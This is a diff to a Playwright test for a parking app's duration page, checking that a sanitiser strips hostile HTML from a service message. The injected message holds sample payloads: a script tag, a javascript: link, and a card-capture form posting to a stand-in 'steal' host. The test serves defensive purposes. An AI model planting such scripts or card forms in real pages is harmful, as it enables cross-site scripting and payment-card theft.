@@ -354,8 +354,8 @@ test.describe('the duration page', () => {
       );
     const plain = zone('london', (l) => !l.suspended && l.lotMessages.length === 0);
     const told = zone('london', (l) => !l.suspended && l.lotMessages.length > 0);
-    // The service's message carries a script, a javascript link, a card form and a link to another
-    // site. (A handler attribute is refused by the security policy as the sanitiser parses it: the
+    // The service's message carries a script, a javascript link, a card form, a link to another
+    // site, a font and a link into the app. (A handler attribute is refused by the security policy as the sanitiser parses it: the
     // policy's report would fail the test.)
     await editJsonAnswer<{ lotMessages: { key: string; value: string }[] }>(
       page,
@@ -368,7 +368,9 @@ test.describe('the duration page', () => {
             '<b>Pay by app</b><script>window.__unsafe = 2</script> ' +
             '<a href="javascript:window.__unsafe = 3">here</a> ' +
             '<form action="https://pay.kerbflow.invalid/steal" method="post"><input name="card">' +
-            '<button>Send</button></form><a href="https://rules.kerbflow.invalid/zone">rules</a>',
+            '<button>Send</button></form><a href="https://rules.kerbflow.invalid/zone">rules</a> ' +
+            '<font size="7" color="red">Declined</font> ' +
+            '<a href="/account">account</a> <a href="https://rules.kerbflow.invalid/map">map</a>',
         })),
       }),
     );
@@ -386,6 +388,9 @@ test.describe('the duration page', () => {
     expect(await fetched()).toBe(true);
     await message.getByText('here').click();
     expect(await message.locator('script, [href^="javascript"], form, input, button').count()).toBe(0);
+    // Text, links and images only, and a link only to where the outside-link gate lets it go.
+    expect(await message.locator('font').count()).toBe(0);
+    await expect(message.getByText('account')).not.toHaveAttribute('href');
     expect(await page.evaluate(() => (window as { __unsafe?: number }).__unsafe)).toBeUndefined();
     // A link to another site opens outside the app; the duration page stays.
     await page
@@ -396,6 +401,12 @@ test.describe('the duration page', () => {
     const outside = page.waitForEvent('popup');
     await message.getByText('rules').click();
     expect((await outside).url()).toBe('https://rules.kerbflow.invalid/zone');
+    // A middle click opens the browser's own tab, only for a link the gate takes.
+    // (The tab's first navigation is the browser's own, out of reach of the test's routes.)
+    const tab = page.context().waitForEvent('page');
+    await message.getByText('map').click({ button: 'middle' });
+    await tab;
+    await expect(message.getByText('map')).toHaveAttribute('href', 'https://rules.kerbflow.invalid/map');
     await expect(page).toHaveURL(new RegExp(`/duration\\?location=${told.locationId}`));
     await expect(message).toBeVisible();
   });
